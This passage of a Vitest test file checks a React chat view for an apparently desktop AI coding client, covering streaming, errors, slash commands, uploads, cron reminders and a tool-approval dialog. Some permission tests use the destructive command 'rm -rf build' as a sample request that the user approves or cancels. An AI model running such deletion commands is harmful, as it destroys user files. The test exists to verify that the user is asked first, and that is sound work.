import { act } from "react";
import { afterEach, beforeEach, describe, expect, test, vi } from "vitest";
import { allByTestId, byTestId, click, FakeBackend, mount, settle, unmountAll } from "../../testing/fakeBackend";
import { sample_tools, session } from "../../testing/sample";

const backend = new FakeBackend();
vi.mock("../../ipc/invoke", async (original) => ({
  ...(await original<typeof import("../../ipc/invoke")>()),
  invoke: (name: string, args?: Record<string, unknown>) => backend.invoke(name, args),
  listen: (name: string, handler: (event: { event: string; payload: unknown }) => void) => backend.listen(name, handler),
}));
const { ChatView } = await import("./ChatView");
const { collect_after_leaving_ms } = await import("./useChat");
const { LocaleProvider } = await import("../../i18n/locale");
const { Toast } = await import("../../components/Toast");
const { store } = await import("../../store");

// The pending stream_chat call: the test ends the turn with `finish` or `fail`.
let turn: { finish: () => void; fail: (error: Error) => void } | null;
let created = 0;

beforeEach(() => {
  vi.useFakeTimers();
  vi.spyOn(console, "error").mockImplementation(() => {});
  vi.spyOn(console, "info").mockImplementation(() => {});
  turn = null;
  created = 0;
  backend.calls = [];
  backend.listeners.clear();
  backend.answers = {
    get_tool_api_config: { api_key: "sk-x", base_url: "http://127.0.0.1:9/v1", model: "m1" },
    get_chat_messages: [{ id: 1, session_id: "s1", role: "user", content: "earlier question", timestamp: 1700000000 }],
    get_tool_activity: [],
    get_installed_skills: [],
    get_harness_settings: { permission_mode: "ask" },
    set_harness_settings: null,
    log_skill_invoke: "log-1",
    stop_chat: null,
    resolve_permission: null,
    rename_chat_session: null,
    delete_chat_session: null,
    get_chat_sessions: () => [session(`new${created}`, "新对话")],
    create_chat_session: () => session(`new${++created}`, "新对话"),
    stream_chat: () =>
      new Promise<null>((resolve, reject) => {
        turn = { finish: () => resolve(null), fail: reject };
      }),
  };
  store.reset();
  store.set({ phase: "main", tools: sample_tools, activeTool: "claude-code", sessions: [session("s1", "重构", 1)], selectedSessionId: "s1" });
});

afterEach(async () => {
  await unmountAll();
  vi.useRealTimers();
  vi.restoreAllMocks();
});

const open = () =>
  mount(
    <LocaleProvider>
      <ChatView />
      <Toast />
    </LocaleProvider>,
  );

// The browser's own file picker, as the page opens it with a hidden input's click: it picks `file`.
function pickInBrowser(file: File) {
  vi.spyOn(HTMLInputElement.prototype, "click").mockImplementation(function (this: HTMLInputElement) {
    Object.defineProperty(this, "files", { value: [file] });
    this.dispatchEvent(new Event("change"));
  });
}

async function type(text: string) {
  const area = byTestId("chat-input") as HTMLTextAreaElement;
  await act(async () => {
    Object.getOwnPropertyDescriptor(HTMLTextAreaElement.prototype, "value")!.set!.call(area, text);
    area.dispatchEvent(new Event("input", { bubbles: true }));
  });
}

async function key(name: string) {
  await act(async () => {
    byTestId("chat-input")!.dispatchEvent(new KeyboardEvent("keydown", { key: name, bubbles: true }));
  });
}

async function emit(event: string, payload: unknown) {
  await act(async () => backend.emit(event, payload));
}

async function sendText(text: string) {
  await type(text);
  await key("Enter");
  await settle();
}

const contents = () => allByTestId("message-content").map((node) => node.textContent);

describe("sending", () => {
  test("a server that has not answered yet is said in the status line while it waits", async () => {
    await open();
    await sendText("hello");
    await emit("chat_status", { status: "服务器尚未响应（已等待 5 秒，第 1 次尝试）", session_id: "s1" });
    expect(byTestId("chat-status")?.textContent).toBe("服务器尚未响应（已等待 5 秒，第 1 次尝试）");
    await emit("chat_status", { status: "别的会话", session_id: "s2" });
    expect(byTestId("chat-status")?.textContent).toBe("服务器尚未响应（已等待 5 秒，第 1 次尝试）");
    await emit("chat_token", { content: "Hel", session_id: "s1" });
    expect(byTestId("chat-status")?.textContent).toBe("✍️ 正在生成…");
  });

  test("the answer streams into its placeholder and the turn ends with the call", async () => {
    await open();
    expect(contents()).toEqual(["earlier question"]);
    await sendText("  explain this  ");
    expect(backend.argsOf("stream_chat")).toEqual([{ sessionId: "s1", toolId: "claude-code", newMessage: "explain this" }]);
    expect(contents()).toEqual(["earlier question", "explain this", "正在思考…"]);
    expect(byTestId("chat-stop")).not.toBeNull();

    await emit("chat_token", { content: "Hel" });
    expect(contents().at(-1)).toBe("Hel");
    expect(byTestId("chat-status")?.textContent).toBe("✍️ 正在生成…");
    await emit("tool_exec", { round: 1, name: "read_file", arguments: "{}", result_preview: "file text" });
    expect(byTestId("chat-status")?.textContent).toBe("⚙️ 第 1 轮 · 正在执行 read_file…");
    expect(byTestId("tool-log")?.textContent).toContain("（1）");
    await emit("chat_token", { content: "Hello world" });
    expect(contents().at(-1)).toBe("Hello world");

    await act(async () => turn!.finish());
    await settle();
    expect(byTestId("chat-status")).toBeNull();
    expect(byTestId("chat-send")).not.toBeNull();
    // the finished turn's subscriptions are gone: a late token changes nothing
    await emit("chat_token", { content: "late" });
    expect(contents().at(-1)).toBe("Hello world");
  });

  test("an answer without any text says so once the turn has ended, instead of thinking on", async () => {
    await open();
    await sendText("say nothing");
    expect(contents().at(-1)).toBe("正在思考…");
    await emit("chat_done", {});
    await act(async () => turn!.finish());
    await settle();
    expect(contents().at(-1)).toBe("（模型未返回任何内容）");
    expect(byTestId("chat-send")).not.toBeNull();
  });

  test("the input grown by a long text is one line again once it is sent", async () => {
    await open();
    await type("第一行\n第二行\n第三行");
    const area = byTestId("chat-input") as HTMLTextAreaElement;
    expect(area.style.height).not.toBe("");
    await key("Enter");
    await settle();
    expect(area.style.height).toBe("");
  });

  test("a second send is refused while one runs", async () => {
    await open();
    await sendText("first");
    await act(async () => {
      const area = byTestId("chat-input") as HTMLTextAreaElement;
      expect(area.disabled).toBe(true);
    });
    await key("Enter");
    expect(backend.argsOf("stream_chat")).toHaveLength(1);
  });

  test("a chat_error replaces the placeholder with the error message; the question stays", async () => {
    await open();
    await sendText("hi");
    await emit("chat_error", { error: '{"error":"bad key"}', status: 401 });
    const shown = contents();
    expect(shown.slice(0, 2)).toEqual(["earlier question", "hi"]);
    expect(shown[2]).toContain("Provider: http://127.0.0.1:9/v1");
    expect(shown[2]).toContain("Model: m1");
    // The provider's answer once, with its status, under what to check.
    const answered = shown[2]!.indexOf('HTTP 401: {"error":"bad key"}');
    expect(answered).toBeGreaterThan(shown[2]!.indexOf("请检查:"));
    expect(shown[2]!.endsWith('HTTP 401: {"error":"bad key"}')).toBe(true);
    expect(byTestId("chat-error")).toBeNull();
  });

  test("another session's chat, streaming meanwhile, is not drawn in; an event without a session is this one's", async () => {
    await open();
    await sendText("hi");
    await emit("chat_token", { content: "别处的回答", session_id: "s2" });
    await emit("tool_exec", { round: 1, name: "list_dir", result_preview: "", session_id: "s2" });
    await emit("chat_error", { error: "别处的失败", session_id: "s2" });
    expect(contents().at(-1)).toBe("正在思考…");
    expect(byTestId("tool-log")).toBeNull();
    expect(byTestId("chat-error")).toBeNull();
    await emit("chat_token", { content: "我的", session_id: "s1" });
    expect(contents().at(-1)).toBe("我的");
    await emit("chat_token", { content: "我的回答" });
    expect(contents().at(-1)).toBe("我的回答");
  });

  test("another session opened while an answer streams shows none of that chat and can send at once", async () => {
    store.set({ sessions: [session("s1", "重构", 1), session("s2", "别的", 1)] });
    await open();
    await sendText("hi");
    await emit("chat_token", { content: "一半", session_id: "s1" });
    await act(async () => store.set({ selectedSessionId: "s2" }));
    await settle();
    await emit("chat_error", { error: "保存回答失败: 会话已被删除", session_id: "s1" });
    await act(async () => turn!.fail(new Error("保存回答失败: 会话已被删除")));
    await settle();
    expect(contents()).toEqual(["earlier question"]);
    expect(byTestId("chat-error")).toBeNull();
    expect(byTestId("chat-stop")).toBeNull();
  });

  test("a session left for another keeps nothing of its conversation in the page", async () => {
    // A conversation that nothing reachable holds any more is freed by the next collection.
    // Node's own modules, by a name the page's types do not know.
    const [v8, vm] = await Promise.all(["node:v8", "node:vm"].map((name) => import(/* @vite-ignore */ name)));
    v8.setFlagsFromString("--expose-gc");
    const collect = vm.runInNewContext("gc") as () => void;
    backend.answers.get_chat_messages = (args?: Record<string, unknown>) =>
      args?.sessionId === "s1" ? [{ id: 1, session_id: "s1", role: "assistant", content: "an earlier answer", timestamp: 1700000000 }] : [];
    store.set({ sessions: [session("s1", "重构", 1), session("s2", "别的", 0)] });
    await open();
    await sendText("hi");
    await emit("chat_token", { content: "an answer" });
    await act(async () => turn!.finish());
    await settle();
    // The view's own message object, as the right panel is handed it.
    await click(allByTestId("message-assistant")[0]);
    let freed = false;
    const registry = new FinalizationRegistry(() => (freed = true));
    registry.register(store.get().rightPanel.message!, "shown");
    store.set({ rightPanel: { open: false, tab: "overview", message: null } });

    await act(async () => store.set({ selectedSessionId: "s2" }));
    await settle();
    expect(contents()).toEqual([]);
    // Drawn twice more (the user types), so that React's copy of the draw before is of this chat too.
    await type("n");
    await type("ne");
    vi.useRealTimers();
    for (let round = 0; round < 10 && !freed; round++) {
      collect();
      await new Promise((resolve) => setTimeout(resolve, 10));
    }
    expect(freed).toBe(true);
  });

  test("the window is asked to collect once a conversation is left, not for an empty one", async () => {
    backend.answers["plugin:window|collect_garbage"] = null;
    backend.answers.get_chat_messages = (args?: Record<string, unknown>) =>
      args?.sessionId === "s1" ? [{ id: 1, session_id: "s1", role: "user", content: "earlier question", timestamp: 1700000000 }] : [];
    store.set({ sessions: [session("s1", "重构", 1), session("s2", "别的", 0), session("s3", "第三", 0)] });
    await open();
    const asked = () => backend.names().filter((name) => name === "plugin:window|collect_garbage").length;

    await act(async () => store.set({ selectedSessionId: "s2" }));
    await settle();
    // Not before the next conversation had time to be drawn.
    expect(asked()).toBe(0);
    await act(async () => vi.advanceTimersByTime(collect_after_leaving_ms));
    expect(asked()).toBe(1);

    // s2 showed nothing: leaving it frees nothing worth a collection.
    await act(async () => store.set({ selectedSessionId: "s3" }));
    await settle();
    await act(async () => vi.advanceTimersByTime(collect_after_leaving_ms));
    expect(asked()).toBe(1);
  });

  test("a chat_error after text keeps the text above the error, as the session keeps it", async () => {
    await open();
    await sendText("hi");
    await emit("chat_token", { content: "第一部分答案", session_id: "s1" });
    await emit("chat_error", { error: "connection reset", session_id: "s1" });
    const shown = contents();
    expect(shown.slice(1, 3)).toEqual(["hi", "第一部分答案"]);
    expect(shown[3]!.startsWith("❌ 发送失败")).toBe(true);
    expect(shown[3]!.endsWith("connection reset")).toBe(true);
  });

  test("a chat_error followed by the failed call shows the failure once", async () => {
    await open();
    await sendText("hi");
    await emit("chat_error", { error: "bad key", status: 401 });
    await act(async () => turn!.fail(new Error("API 返回错误（第 1 轮）: bad key")));
    await settle();
    const errors = contents().filter((text) => text?.includes("❌ 发送失败"));
    expect(errors).toHaveLength(1);
    expect(errors[0]).toContain("Provider: http://127.0.0.1:9/v1");
    expect(document.body.textContent?.split("bad key")).toHaveLength(2);
    expect(byTestId("chat-error")).toBeNull();
    expect(byTestId("chat-send")).not.toBeNull();
  });

  // Two tabs on one session: the backend refuses the second answer before storing anything.
  test("a send refused because the session is answering elsewhere is withdrawn and says why", async () => {
    await open();
    await sendText("hello 第二个问题");
    await act(async () => turn!.fail(new Error("该会话正在生成回答，请稍候")));
    await settle();
    expect(contents()).toEqual(["earlier question"]);
    expect(byTestId("chat-error")?.textContent).toBe("❌ 该会话正在生成回答，请稍候");
    expect(byTestId("toast")?.textContent).toBe("该会话正在生成回答，请稍候");
    expect(document.querySelector(".skill-tag")).toBeNull();
    expect((byTestId("chat-input") as HTMLTextAreaElement).value).toBe("hello 第二个问题");
    expect(byTestId("chat-send")).not.toBeNull();
  });

  test("a failing stream_chat is shown in the chat", async () => {
    await open();
    await sendText("hi");
    await act(async () => turn!.fail(new Error("connection refused")));
    await settle();
    expect(contents().at(-1)).toBe("❌ 发送失败: connection refused");
    expect(byTestId("chat-send")).not.toBeNull();
  });

  // A fresh profile: no tool has a provider it can use. The chat shows the setup step, not a red
  // load failure, and the step names the places of the page where it is taken.
  const hint = "💡 Claude Code 还没有可用的 API Provider。请先在「一键配置」中为 Provider 填写 API Key，或在「一键切换」中为该工具选择 Provider。";
  test.each([["工具 'claude-code' 未配置活跃 Provider"], ["Provider 'olvu-api' 未配置 API Key"]])(
    "without a usable provider (%s) the chat shows the setup step, and a send is withdrawn",
    async (answer) => {
      backend.answers.get_tool_api_config = new Error(answer);
      await open();
      expect(byTestId("chat-error")).toBeNull();
      expect(byTestId("chat-hint")?.textContent).toBe(hint);
      await sendText("hi");
      expect(backend.names()).not.toContain("stream_chat");
      expect(contents()).toEqual(["earlier question"]);
      // the question goes back into the input, so setting up the provider loses nothing
      expect((byTestId("chat-input") as HTMLTextAreaElement).value).toBe("hi");
      expect(allByTestId("chat-hint")).toHaveLength(1);
      expect(byTestId("chat-error")).toBeNull();
      expect(byTestId("toast")?.textContent).toBe(hint.slice("💡 ".length));
      // the usage chip takes the missing configuration as no model, not as a failure
      expect(vi.mocked(console.error).mock.calls.map(([first]) => String(first))).not.toContain("get_tool_api_config failed");
    },
  );

  test("the setup step's places open the quick configuration and the quick switch", async () => {
    backend.answers.get_tool_api_config = new Error("Provider 'olvu-api' 未配置 API Key");
    await open();
    await click(byTestId("chat-hint-quick-switch"));
    expect(store.get().dialog?.name).toBe("quick-switch");
    await click(byTestId("chat-hint-quick-config"));
    expect(store.get().dialog?.name).toBe("quick-config");
  });

  test("a key saved while the chat is open takes the setup step away", async () => {
    backend.answers.get_tool_api_config = new Error("Provider 'olvu-api' 未配置 API Key");
    await open();
    expect(byTestId("chat-hint")).not.toBeNull();
    backend.answers.get_tool_api_config = { api_key: "sk-new", base_url: "http://127.0.0.1:9/v1", model: "m1" };
    await act(async () => store.set({ providers: [...store.get().providers] }));
    await settle();
    expect(byTestId("chat-hint")).toBeNull();
  });

  test("any other failure to read the configuration is shown as one", async () => {
    backend.answers.get_tool_api_config = new Error("Provider 'gone' 不存在: Query returned no rows");
    await open();
    expect(byTestId("chat-hint")).toBeNull();
    expect(byTestId("chat-error")?.textContent).toBe("❌ API 配置加载失败: Provider 'gone' 不存在: Query returned no rows");
  });

  test("a key saved after the chat opened is found at the next send", async () => {
    backend.answers.get_tool_api_config = new Error("Provider 'olvu-api' 未配置 API Key");
    await open();
    backend.answers.get_tool_api_config = { api_key: "sk-new", base_url: "http://127.0.0.1:9/v1", model: "m1" };
    await sendText("hi");
    expect(backend.argsOf("stream_chat")).toHaveLength(1);
    expect(byTestId("chat-hint")).toBeNull();
  });

  test("a matched skill is logged and tags the answer", async () => {
    await open();
    await sendText("hello agent");
    expect(backend.argsOf("log_skill_invoke")).toEqual([{ toolId: "claude-code", skillSlug: "test-hello-agent", skillName: "测试 Hello Agent" }]);
    expect(document.querySelector(".skill-tag")?.textContent).toBe("⚡ 测试 Hello Agent");
    await emit("skill-executing", { count: 2, skills: ["a", "b"] });
    expect(contents().at(-1)).toBe("🔧 正在执行 2 个技能: a, b...");
  });

  test("a text that names a schedule becomes a job, and the request and its confirmation are stored in order", async () => {
    backend.answers.add_cron_job = null;
    backend.answers.send_chat_message = null;
    await open();
    await sendText("每5分钟 报告一下进度");
    expect(backend.names()).not.toContain("stream_chat");
    expect(backend.argsOf("add_cron_job")[0]).toMatchObject({ toolId: "claude-code", cronExpr: "*/5 * * * *", message: "报告一下进度" });
    const stored = backend.argsOf("send_chat_message");
    expect(stored.map((entry) => [entry.sessionId, entry.role])).toEqual([["s1", "user"], ["s1", "assistant"]]);
    expect(stored[0].content).toBe("每5分钟 报告一下进度");
    expect(String(stored[1].content)).toMatch(/^✉️ 定时任务已建立\n\n• 规则：每5分钟\n• 表达式：\*\/5 \* \* \* \*\n/);
    expect(contents().at(-1)).toContain("定时任务已建立");
  });
});

describe("stopping", () => {
  test("before the first token the placeholder reads stopped and the late answer is ignored", async () => {
    await open();
    await sendText("long story");
    await emit("tool_exec", { round: 1, name: "x", result_preview: "" });
    await click(byTestId("chat-stop"));
    expect(backend.argsOf("stop_chat")).toEqual([{ sessionId: "s1" }]);
    expect(contents().at(-1)).toBe("⏹ 已停止生成");
    expect(byTestId("tool-log")).toBeNull();
    expect(byTestId("chat-status")).toBeNull();
    await emit("chat_token", { content: "too late" });
    await act(async () => turn!.fail(new Error("stopped")));
    await settle();
    expect(contents().at(-1)).toBe("⏹ 已停止生成");
  });
});

describe("answer preview", () => {
  const finishWith = async (content: string) => {
    await sendText("q");
    await emit("chat_token", { content });
    await emit("chat_done", {});
  };

  test.each([
    ["a".repeat(501), true],
    ["a".repeat(500), false],
    [`${"a".repeat(100)} 小结`, true],
  ])("%#", async (content, opens) => {
    await open();
    await finishWith(content);
    expect(store.get().rightPanel.open).toBe(opens);
    if (opens) expect(store.get().rightPanel).toMatchObject({ tab: "preview", message: { role: "assistant", content } });
  });

  test("an answer is handed over once", async () => {
    await open();
    await finishWith("a".repeat(600));
    store.set({ rightPanel: { open: false, tab: "overview", message: null } });
    await emit("chat_done", {});
    expect(store.get().rightPanel.open).toBe(false);
  });
});

describe("permission dialog", () => {
  test.each([
    ["permission-cancel", false],
    ["permission-approve", true],
  ])("%s answers %s", async (button, approved) => {
    await open();
    await emit("permission_request", { id: "p1", tool: "run_command", summary: "rm -rf build" });
    expect(byTestId("permission-dialog")?.textContent).toContain("rm -rf build");
    await click(byTestId(button));
    expect(backend.argsOf("resolve_permission")).toEqual([{ requestId: "p1", approved }]);
    expect(byTestId("permission-dialog")).toBeNull();
  });

  test("the dialog takes the focus, Escape cancels, and the focus goes back to the input", async () => {
    await open();
    const input = byTestId("chat-input");
    input?.focus();
    await emit("permission_request", { id: "p1", tool: "run_command", summary: "rm -rf build" });
    const dialog = byTestId("permission-dialog");
    expect(dialog?.getAttribute("role")).toBe("dialog");
    expect(document.activeElement).toBe(dialog);
    await act(async () => {
      dialog?.dispatchEvent(new KeyboardEvent("keydown", { key: "Escape", bubbles: true }));
    });
    expect(backend.argsOf("resolve_permission")).toEqual([{ requestId: "p1", approved: false }]);
    expect(byTestId("permission-dialog")).toBeNull();
    expect(document.activeElement).toBe(input);
  });

  test("a write shows its change summary; a command has none", async () => {
    await open();
    await emit("permission_request", { id: "p3", tool: "write_file", summary: "写入文件 a.txt", diff: "1 处变更:\n+x", backup: "" });
    expect(byTestId("permission-diff")?.textContent).toBe("1 处变更:\n+x");
    await emit("permission_resolved", { id: "p3" });
    await emit("permission_request", { id: "p4", tool: "run_command", summary: "ls" });
    expect(byTestId("permission-diff")).toBeNull();
  });

  test("full access approves, stores the mode and switches the label", async () => {
    await open();
    await emit("permission_request", { id: "p2", tool: "write_file", summary: "a.txt" });
    await click(byTestId("permission-full"));
    expect(backend.argsOf("resolve_permission")).toEqual([{ requestId: "p2", approved: true }]);
    expect(backend.argsOf("set_harness_settings")).toEqual([{ permissionMode: "auto" }]);
    expect(byTestId("approval-switch")?.textContent).toBe("⚡ 工具审批：自动放行");
  });

  test("a prompt of another session's chat is not shown here", async () => {
    await open();
    await emit("permission_request", { id: "p5", tool: "run_command", summary: "ls", session_id: "s2" });
    expect(byTestId("permission-dialog")).toBeNull();
    await emit("permission_request", { id: "p6", tool: "run_command", summary: "ls", session_id: "s1" });
    expect(byTestId("permission-dialog")).not.toBeNull();
    await emit("permission_resolved", { id: "p6", session_id: "s2" });
    expect(byTestId("permission-dialog")).not.toBeNull();
    await emit("permission_resolved", { id: "p6", session_id: "s1" });
    expect(byTestId("permission-dialog")).toBeNull();
  });

  test("a resolution of another request leaves the dialog; its own closes it", async () => {
    await open();
    await emit("permission_request", { id: "p1", tool: "t", summary: "s" });
    await emit("permission_resolved", { id: "other" });
    expect(byTestId("permission-dialog")).not.toBeNull();
    await emit("permission_resolved", { id: "p1" });
    expect(byTestId("permission-dialog")).toBeNull();
  });
});

test("the approval switch cycles and stores each mode", async () => {
  backend.answers.get_harness_settings = { permission_mode: "once" };
  await open();
  expect(byTestId("approval-switch")?.textContent).toBe("⏱ 本次运行放行");
  await click(byTestId("approval-switch"));
  await click(byTestId("approval-switch"));
  expect(backend.argsOf("set_harness_settings")).toEqual([{ permissionMode: "auto" }, { permissionMode: "ask" }]);
  expect(byTestId("approval-switch")?.textContent).toBe("🔒 工具审批：逐次确认");
});

describe("slash commands", () => {
  test("/agents with a task opens the picker and a card hands the task alone to the agent chat", async () => {
    await open();
    await type("/agents write a parser");
    expect(byTestId("slash-popup")).not.toBeNull();
    await key("ArrowUp");
    for (let step = 0; step < 20; step++) await key("ArrowDown"); // stops at the last entry, /agents
    await key("Enter");
    expect((byTestId("chat-input") as HTMLTextAreaElement).value).toBe("");
    expect(byTestId("agent-card-claude-code")).toBeNull(); // the active tool offers no card
    await click(byTestId("agent-card-codex"));
    expect(store.get().agentChat).toEqual({ toolId: "codex", text: "write a parser" });
  });

  test("Enter picks the entry the typed command names, and keeps text that names none", async () => {
    await open();
    await type("/nothing");
    await key("Enter");
    expect((byTestId("chat-input") as HTMLTextAreaElement).value).toBe("/nothing");
    expect(byTestId("slash-popup")).toBeNull();
    expect(backend.argsOf("stream_chat")).toEqual([]);

    await type("/agents 帮我写个脚本");
    await key("Enter");
    expect(store.get().view).not.toBe("providers"); // not the first entry, /model
    await click(byTestId("agent-card-codex"));
    expect(store.get().agentChat).toEqual({ toolId: "codex", text: "帮我写个脚本" });
  });

  test("the picker's built-in link sends the task through the normal send", async () => {
    await open();
    await type("/agents sum up");
    await click(byTestId("slash-agents"));
    await click(byTestId("agent-builtin"));
    expect(contents()).toEqual([]);
    await settle(50);
    expect(backend.argsOf("stream_chat")).toEqual([{ sessionId: "s1", toolId: "claude-code", newMessage: "sum up" }]);
  });

  test("a command with a view changes to it; Escape only closes", async () => {
    await open();
    await type("/mo");
    await key("Escape");
    expect(byTestId("slash-popup")).toBeNull();
    await type("/mod");
    await key("Tab");
    expect(store.get().view).toBe("providers");
  });
});

describe("session header", () => {
  test("a double-clicked title is renamed with the trimmed text; Escape cancels", async () => {
    await open();
    await act(async () => byTestId("session-title")!.dispatchEvent(new MouseEvent("dblclick", { bubbles: true })));
    const field = byTestId("session-title-input") as HTMLInputElement;
    await act(async () => {
      Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, "value")!.set!.call(field, "  新标题 ");
      field.dispatchEvent(new Event("input", { bubbles: true }));
    });
    await act(async () => field.dispatchEvent(new KeyboardEvent("keydown", { key: "Enter", bubbles: true })));
    await settle();
    expect(backend.argsOf("rename_chat_session")).toEqual([{ sessionId: "s1", title: "新标题" }]);
    expect(byTestId("session-title")?.textContent).toBe("新标题");
    expect(byTestId("toast")?.textContent).toBe("会话已重命名");
    await settle(2900);
    expect(byTestId("toast")?.textContent).toBe("会话已重命名");
    await settle(100);
    expect(byTestId("toast")).toBeNull(); // 3 s, not the toast's own 5 s
  });

  test("a message's copy and share toasts last 2 s", async () => {
    await open();
    for (const action of ["复制", "分享"]) {
      const button = [...document.querySelectorAll("button")].find((node) => node.textContent === action)!;
      await click(button);
      await settle();
      expect(byTestId("toast")).not.toBeNull();
      await settle(2000);
      expect(byTestId("toast")).toBeNull();
    }
  });

  test("deleting the session creates a new one at once", async () => {
    await open();
    await click(byTestId("session-delete"));
    await settle();
    expect(backend.argsOf("delete_chat_session")).toEqual([{ sessionId: "s1" }]);
    expect(backend.names()).toContain("create_chat_session");
    expect(store.get().selectedSessionId).toBe("new1");
    expect(byTestId("toast")?.textContent).toBe("会话已删除");
    await settle(3000);
    expect(byTestId("toast")).toBeNull();
  });

  test("a failed delete keeps the session", async () => {
    backend.answers.delete_chat_session = new Error("database is locked");
    await open();
    await click(byTestId("session-delete"));
    await settle();
    expect(backend.names()).not.toContain("create_chat_session");
    expect(store.get().selectedSessionId).toBe("s1");
    expect(byTestId("toast")?.textContent).toBe("删除失败");
  });
});

test("without a session the view offers a new chat and the history", async () => {
  store.set({ selectedSessionId: null, sessions: [session("s1", "", 3)] });
  await open();
  expect(byTestId("chat-no-session")?.textContent).toContain("与 Claude Code 对话");
  expect(byTestId("chat-history-row")?.textContent).toContain("未命名会话");
  expect(byTestId("chat-history-row")?.textContent).toContain("3 条 · ");
  await click(byTestId("chat-history-row"));
  expect(store.get().selectedSessionId).toBe("s1");
});

test("links open through the shell and code blocks show their language", async () => {
  backend.answers.get_chat_messages = [
    { id: 2, session_id: "s1", role: "assistant", content: "[site](https://example.test/a)\n\n```python\nprint(1)\n```\n\n<b>raw</b>", timestamp: 1 },
  ];
  backend.answers["plugin:shell|open"] = null;
  await open();
  await click(document.querySelector(".markdown a"));
  expect(backend.argsOf("plugin:shell|open")).toEqual([{ path: "https://example.test/a" }]);
  expect(document.querySelector(".code-block-language")?.textContent).toBe("python");
  expect(document.querySelector(".markdown b")).toBeNull();
});

describe("upload button", () => {
  test("in a browser tab whose program dialog refuses it opens the browser's picker and attaches the chosen file", async () => {
    backend.answers["plugin:dialog|open"] = new Error("浏览器模式下无法打开文件对话框，请在桌面窗口中使用此功能");
    const picked = new File(["第一行\n第二行"], "notes.md", { type: "text/markdown" });
    pickInBrowser(picked);
    await open();
    await click(byTestId("attach-files"));
    await act(async () => vi.advanceTimersByTimeAsync(10));
    expect(byTestId("pending-attachments")?.textContent).toContain("notes.md");
  });

  test("in a browser tab whose program dialog answers (as the end-to-end tests' does) the chosen path is read", async () => {
    backend.answers["plugin:dialog|open"] = ["/tmp/notes.txt"];
    const picker = vi.spyOn(HTMLInputElement.prototype, "click");
    await open();
    await click(byTestId("attach-files"));
    expect(backend.names()).toContain("plugin:dialog|open");
    expect(picker).not.toHaveBeenCalled();
  });

  test("in the program's window it asks the program's dialog", async () => {
    (window as { __ORVANE__?: unknown }).__ORVANE__ = { transport: "webkit" };
    backend.answers["plugin:dialog|open"] = null;
    try {
      await open();
      await click(byTestId("attach-files"));
      expect(backend.names()).toContain("plugin:dialog|open");
    } finally {
      delete (window as { __ORVANE__?: unknown }).__ORVANE__;
    }
  });
});

test("a job that fires every minute reminds at each firing; the same firing delivered again within 5 s is dropped", async () => {
  backend.answers.get_chat_messages = [];
  await open();
  const reminders = () => contents().filter((text) => text?.startsWith("⏰ 定时提醒"));
  for (let minute = 0; minute < 3; minute++) {
    await emit("cron_trigger", { job_id: "cron_1", tool_id: "claude-code", message: "喝水" });
    await act(async () => vi.advanceTimersByTimeAsync(1000));
    await emit("cron_trigger", { job_id: "cron_1", tool_id: "claude-code", message: "喝水" });
    await act(async () => vi.advanceTimersByTimeAsync(59_000));
  }
  expect(reminders()).toHaveLength(3);
  expect(contents().filter((text) => text === "喝水")).toHaveLength(3);
});

test("two jobs that fire in the same second each remind, at every firing", async () => {
  backend.answers.get_chat_messages = [];
  await open();
  const reminders = () => contents().filter((text) => text?.startsWith("⏰ 定时提醒"));
  for (let minute = 0; minute < 3; minute++) {
    await emit("cron_trigger", { job_id: "cron_water", tool_id: "claude-code", message: "喝水" });
    await emit("cron_trigger", { job_id: "cron_stand", tool_id: "claude-code", message: "起来走走" });
    // the same firings delivered again a moment later
    await act(async () => vi.advanceTimersByTimeAsync(1000));
    await emit("cron_trigger", { job_id: "cron_stand", tool_id: "claude-code", message: "起来走走" });
    await emit("cron_trigger", { job_id: "cron_water", tool_id: "claude-code", message: "喝水" });
    await act(async () => vi.advanceTimersByTimeAsync(59_000));
  }
  expect(reminders()).toHaveLength(6);
  expect(contents().filter((text) => text === "喝水")).toHaveLength(3);
  expect(contents().filter((text) => text === "起来走走")).toHaveLength(3);
  expect(vi.mocked(console.error).mock.calls.map(([first]) => String(first)).join("\n")).not.toContain("same key");
});

test("files the desktop window reports dropped onto it are read by path and attached", async () => {
  backend.answers.read_file_text = (args: Record<string, unknown>) => `内容 of ${String(args.path)}`;
  await open();
  backend.emit("orvane://drag-drop", { type: "drop", paths: ["/home/u/说明 notes.txt", 7] });
  await act(async () => vi.advanceTimersByTimeAsync(10));
  expect(backend.argsOf("read_file_text")).toEqual([{ path: "/home/u/说明 notes.txt" }]);
  expect(byTestId("pending-attachments")?.textContent).toContain("说明 notes.txt");
});

// One file of a batch that cannot be read (here a CSV the backend refuses) no longer drops the
// others: it stays in the message as its reason, and the Word file picked with it is attached.
test("a file of a batch that cannot be read stays as its reason; the files picked with it are attached", async () => {
  backend.answers.get_chat_messages = [];
  backend.answers.read_file_text = new Error("读取文本文件失败: 不是普通文件");
  backend.answers.parse_binary_file = "报告正文";
  await open();
  backend.emit("orvane://drag-drop", { type: "drop", paths: ["/home/u/订单.csv", "/home/u/报告.docx"] });
  await act(async () => vi.advanceTimersByTimeAsync(10));
  expect(byTestId("toast")?.textContent).toBe("已添加 2 个附件");
  await sendText("看看");
  const [sent] = backend.argsOf("stream_chat") as { newMessage: string }[];
  expect(sent.newMessage).toContain("[文件: 订单.csv — 读取失败: 读取文本文件失败: 不是普通文件]");
  expect(sent.newMessage).toContain("--- 文件 报告.docx ---\n报告正文");
});

// A CSV as Excel saves it on Chinese Windows (GBK), picked in a browser tab: its bytes are read as
// GB18030 rather than turned into replacement characters.
test("a GBK text file picked in a browser tab is attached as its text", async () => {
  backend.answers.get_chat_messages = [];
  backend.answers["plugin:dialog|open"] = new Error("浏览器模式下无法打开文件对话框，请在桌面窗口中使用此功能");
  // "名称,数量\r\n苹果,3\r\n" in GBK
  const gbk = new Uint8Array([0xc3, 0xfb, 0xb3, 0xc6, 0x2c, 0xca, 0xfd, 0xc1, 0xbf, 0x0d, 0x0a, 0xc6, 0xbb, 0xb9, 0xfb, 0x2c, 0x33, 0x0d, 0x0a]);
  const picked = new File([gbk], "订单.csv", { type: "text/csv" });
  pickInBrowser(picked);
  await open();
  await click(byTestId("attach-files"));
  await act(async () => vi.advanceTimersByTimeAsync(10));
  await sendText("汇总");
  const [sent] = backend.argsOf("stream_chat") as { newMessage: string }[];
  expect(sent.newMessage).toContain("--- 文件 订单.csv ---\n名称,数量\r\n苹果,3");
});

// A new session is titled from what was typed, or the first file's name: never the files' text.
test.each([
  ["typed words", "看看这份", "新对话", "看看这份"],
  ["nothing typed", "", "新对话", "说明 notes.txt"],
  ["a session already titled", "看看这份", "重构", null],
